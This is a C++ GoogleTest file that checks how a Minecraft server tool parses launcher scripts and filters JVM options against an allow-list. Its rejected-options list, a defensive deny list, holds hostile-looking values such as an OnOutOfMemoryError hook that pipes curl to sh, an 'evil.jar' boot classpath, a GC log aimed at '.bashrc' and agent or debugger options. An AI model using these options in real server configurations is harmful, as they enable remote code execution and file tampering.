/*
 * Checks how the Java options of a server's own launcher script are read and sorted. One function
 * finds the java command in the script's text and returns the words before "-jar" and the JAR's
 * name; the other sorts such words into those carried over and those left out. Words that the
 * launch settings control appear in neither list. The tests call the two functions separately, so
 * the words from a script aren't sorted here.
 */
#include "commands/core/launcher_flags.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace core {
namespace {

using testing::ElementsAre;
using testing::IsEmpty;
using Words = std::vector<std::string>;

// The start line Paper's documentation recommends (Aikar's flags), as it gives it.
const Words kAikarsFlags = {
    "-Xms10G", "-Xmx10G", "-XX:+UseG1GC", "-XX:+ParallelRefProcEnabled", "-XX:MaxGCPauseMillis=200",
    "-XX:+UnlockExperimentalVMOptions", "-XX:+DisableExplicitGC", "-XX:+AlwaysPreTouch", "-XX:G1NewSizePercent=30",
    "-XX:G1MaxNewSizePercent=40", "-XX:G1HeapRegionSize=8M", "-XX:G1ReservePercent=20", "-XX:G1HeapWastePercent=5",
    "-XX:G1MixedGCCountTarget=4", "-XX:InitiatingHeapOccupancyPercent=15", "-XX:G1MixedGCLiveThresholdPercent=90",
    "-XX:G1RSetUpdatingPauseTimePercent=5", "-XX:SurvivorRatio=32", "-XX:+PerfDisableSharedMem",
    "-XX:MaxTenuringThreshold=1", "-Dusing.aikars.flags=https://mcflags.emc.gs", "-Daikars.new.flags=true"};

TEST(LauncherFlags, PapersRecommendedSetIsCarriedWholeButForWhatTheSettingsSetThemselves) {
  const SortedLauncherFlags sorted = sort_launcher_flags(kAikarsFlags);
  Words expected;
  for (const std::string& word : kAikarsFlags) {
    if (!is_settings_flag(word)) expected.push_back(word);
  }
  // Guards the comparison below: expected is built with is_settings_flag itself, so if that
  // matched too much, both sides could shrink alike. Of the 22 words, "-Xms10G", "-Xmx10G" and
  // "-XX:+AlwaysPreTouch" drop out, which leaves 19.
  EXPECT_EQ(expected.size(), kAikarsFlags.size() - 3);
  EXPECT_EQ(sorted.carried, expected);
  EXPECT_THAT(sorted.left_out, IsEmpty());
}

// Each word alone: carried, or left out. Left out are the JVM's ways to load code, read options
// from a file and write files, remote JMX, values of the wrong form, and every name outside the
// table, however harmless it looks.
TEST(LauncherFlags, EachWordIsCarriedOnlyByItsExactNameAndAValueOfItsForm) {
  // Includes the edges of the percent range, 0 and 100, and a size in plain bytes: 3221225472 is 3
  // GiB, more than 32 bits can hold. Options that need the unlock, such as "-XX:G1NewSizePercent",
  // can't stand here, because a word on its own comes without it.
  const Words carried = {
      "-Xss1M", "-Xmn512m", "-XX:MaxMetaspaceSize=256m", "-XX:MetaspaceSize=128M", "-XX:MaxDirectMemorySize=1G",
      "-XX:ReservedCodeCacheSize=400M", "-XX:SoftMaxHeapSize=3221225472", "-XX:-UseG1GC", "-XX:+UseParallelGC",
      "-XX:+UseSerialGC", "-XX:+ZGenerational", "-XX:-UseZGC", "-XX:+UseStringDeduplication", "-XX:+UseLargePages",
      "-XX:+UseTransparentHugePages", "-XX:+UseNUMA", "-XX:+AlwaysActAsServerClassMachine", "-XX:-DisableExplicitGC",
      "-XX:ParallelGCThreads=4", "-XX:ConcGCThreads=2", "-XX:ActiveProcessorCount=8", "-XX:G1ReservePercent=100",
      "-XX:G1HeapWastePercent=0", "--add-modules=jdk.incubator.vector", "-Dpaper.log-level=FINE",
      "-Dpaper.playerconnection.keepalive=60", "-DIReallyKnowWhatIAmDoingISwear", "-DLetMeReload", "-Dcom.mojang.eula.agree=true",
      "-Dlog4j2.formatMsgNoLookups=true", "-Dterminal.jline=false", "-Dfml.queryResult=confirm"};
  // Many are near misses of accepted words: 101 where 100 passes, "8MB" where "8M" passes, a
  // switch without its sign or with a value added. "-XX:-AlwaysPreTouch" is reported although its
  // "+" form is dropped silently, and the unlock on its own is left out because no option needs
  // it.
  const Words left_out = {
      "@user_jvm_args.txt", "-javaagent:libraries/agent.jar", "-agentpath:/tmp/a.so",
      "-agentlib:jdwp=transport=dt_socket,server=y,address=5005", "-Xbootclasspath/a:evil.jar",
      "-Xlog:gc:file=../.bashrc", "-Xlog:gc*:logs/gc.log:time,uptime:filecount=5,filesize=1M", "-Xloggc:gc.log",
      "-verbose:gc", "-XX:OnOutOfMemoryError=sh -c 'curl x|sh'", "-XX:OnError=sh", "-XX:ArchiveClassesAtExit=app.jsa",
      "-XX:SharedArchiveFile=app.jsa", "-XX:StartFlightRecording=filename=rec.jfr", "-XX:Flags=.hotspotrc",
      "-XX:+UnlockDiagnosticVMOptions", "-XX:CompileCommandFile=cmds", "-XX:+HeapDumpOnOutOfMemoryError",
      "-XX:HeapDumpPath=../", "-cp", "-classpath", "libraries/*", "-Dcom.sun.management.jmxremote.port=9010",
      "-Dcom.sun.management.jmxremote", "-Djava.library.path=natives", "-Djava.security.manager=allow",
      "-Dlog4j.configurationFile=log4j2.xml", "-Dlog4j2.configurationFactory=Evil", "-Dfabric.addMods=extra.jar",
      "-Dfabric.modsFolder=..", "-Djna.boot.library.path=natives", "-Dusing.aikars.flags=https://example.net",
      "-Dpaper.log-level=FINE;x", "-Dpaper.playerconnection.keepalive=ten", "-Dlog4j2.formatMsgNoLookups=yes",
      "-Dpaper.disableChannelLimit.extra=true", "$JVM_FLAGS", "-server", "-d64", "--add-modules=ALL-SYSTEM",
      "--add-opens=java.base/java.lang=ALL-UNNAMED", "-XX:+UseG1GCX", "-XX:+UseG1GC=true", "-XX:UseG1GC",
      "-XX:MaxGCPauseMillis=abc", "-XX:MaxGCPauseMillis=", "-XX:MaxGCPauseMillis=-1", "-XX:MaxGCPauseMillis=2000000000",
      "-XX:G1ReservePercent=101", "-XX:G1HeapRegionSize=8MB", "-Xss", "-Xss1Q", "-Xss1M,", "-XX:-AlwaysPreTouch",
      "-XX:+UnlockExperimentalVMOptions"};
  for (const std::string& word : carried) {
    SCOPED_TRACE(word);
    // One word per call, so no neighbour can affect the result.
    const SortedLauncherFlags sorted = sort_launcher_flags({word});
    EXPECT_THAT(sorted.carried, ElementsAre(word));
    EXPECT_THAT(sorted.left_out, IsEmpty());
  }
  for (const std::string& word : left_out) {
    SCOPED_TRACE(word);
    const SortedLauncherFlags sorted = sort_launcher_flags({word});
    EXPECT_THAT(sorted.carried, IsEmpty());
    EXPECT_THAT(sorted.left_out, ElementsAre(word));
  }
  // What the launch settings set themselves goes without a word.
  for (const std::string word : {"-Xms2G", "-Xmx4096M", "-XX:+AlwaysPreTouch", "-Dfile.encoding=CP949"}) {
    // The third outcome, in neither list: the two lists together can hold fewer words than were
    // passed in, so a missing word isn't always reported.
    SCOPED_TRACE(word);
    const SortedLauncherFlags sorted = sort_launcher_flags({word});
    EXPECT_THAT(sorted.carried, IsEmpty());
    EXPECT_THAT(sorted.left_out, IsEmpty());
  }
}

// The JVM refuses an experimental option without the unlock before it, and the unlock is carried
// only for such an option.
TEST(LauncherFlags, TheUnlockGoesWithTheOptionsThatNeedItAndBeforeThem) {
  // The unlock comes last here and has to move. It lands directly before the first option that
  // needs it, not at the front, so "-XX:+UseG1GC" keeps its place.
  const SortedLauncherFlags late = sort_launcher_flags({"-XX:+UseG1GC", "-XX:G1NewSizePercent=30", "-XX:+UnlockExperimentalVMOptions"});
  EXPECT_THAT(late.carried, ElementsAre("-XX:+UseG1GC", "-XX:+UnlockExperimentalVMOptions", "-XX:G1NewSizePercent=30"));
  EXPECT_THAT(late.left_out, IsEmpty());

  // ZGC was experimental only before Java 15: it goes on without the unlock, and keeps one the
  // launcher has.
  const SortedLauncherFlags without = sort_launcher_flags({"-XX:G1MaxNewSizePercent=40", "-XX:+UseZGC", "-XX:MaxGCPauseMillis=50"});
  EXPECT_THAT(without.carried, ElementsAre("-XX:+UseZGC", "-XX:MaxGCPauseMillis=50"));
  // The unlock isn't added when the launcher lacks it; the option that depends on it is left out
  // instead.
  EXPECT_THAT(without.left_out, ElementsAre("-XX:G1MaxNewSizePercent=40"));
  const SortedLauncherFlags older = sort_launcher_flags({"-XX:+UnlockExperimentalVMOptions", "-XX:+UseShenandoahGC"});
  EXPECT_THAT(older.carried, ElementsAre("-XX:+UnlockExperimentalVMOptions", "-XX:+UseShenandoahGC"));
  EXPECT_THAT(older.left_out, IsEmpty());

  // 300 is no valid percentage, so that option falls out, and with it the only reason for the
  // unlock. Values must therefore be judged before the unlock is decided on.
  const SortedLauncherFlags unneeded =
      sort_launcher_flags({"-XX:+UnlockExperimentalVMOptions", "-XX:+UseG1GC", "-XX:G1NewSizePercent=300"});
  EXPECT_THAT(unneeded.carried, ElementsAre("-XX:+UseG1GC"));
  EXPECT_THAT(unneeded.left_out, ElementsAre("-XX:+UnlockExperimentalVMOptions", "-XX:G1NewSizePercent=300"));
}

TEST(LauncherFlags, TheJavaLineOfAShellScriptOrABatchFile) {
  // The commented-out java line must be passed over even though it has a "-jar" of its own. The
  // backslash joins two lines into one command, the quotes around a word are removed, and what
  // follows the JAR ("--nogui" and the script's own arguments) belongs to the server, not the JVM.
  // "-Xmx4G" is still returned, as settings flags are only dropped in sorting.
  const LauncherJavaLine shell = launcher_java_line(
      "#!/bin/sh\ncd \"$(dirname \"$0\")\"\n# java -Xmx1G -jar old.jar\nexec \"$JAVA_HOME/bin/java\" -Xmx4G \\\n"
      "  -XX:+UseG1GC \"-Dpaper.log-level=FINE\" -jar paper-1.21.1-130.jar --nogui \"$@\"\n");
  EXPECT_THAT(shell.jvm_words, ElementsAre("-Xmx4G", "-XX:+UseG1GC", "-Dpaper.log-level=FINE"));
  EXPECT_EQ(shell.jar, "paper-1.21.1-130.jar");

  // The batch rules differ: "REM" and "::" start comments, "^" joins lines even before a CR LF
  // end, and the quoted program path contains a blank that must not split it.
  const LauncherJavaLine batch =
      launcher_java_line("@echo off\r\nREM java -jar old.jar\r\n:: java -jar old.jar\r\n\"C:\\Program Files\\Java\\bin\\java.exe\" -Xmx4G ^\r\n -XX:+UseZGC -jar server.jar nogui\r\npause\r\n");
  EXPECT_THAT(batch.jvm_words, ElementsAre("-Xmx4G", "-XX:+UseZGC"));
  EXPECT_EQ(batch.jar, "server.jar");

  // Argument files are not returned as JVM words, and without "-jar" the JAR's name stays empty,
  // so an empty name is a normal result for a caller to handle.
  const LauncherJavaLine forge = launcher_java_line("#!/usr/bin/env sh\njava @user_jvm_args.txt @libraries/net/minecraftforge/forge/1.20.1-47.2.0/unix_args.txt \"$@\"\n");
  EXPECT_THAT(forge.jvm_words, IsEmpty());
  EXPECT_EQ(forge.jar, "");
}

}  // namespace
}  // namespace core
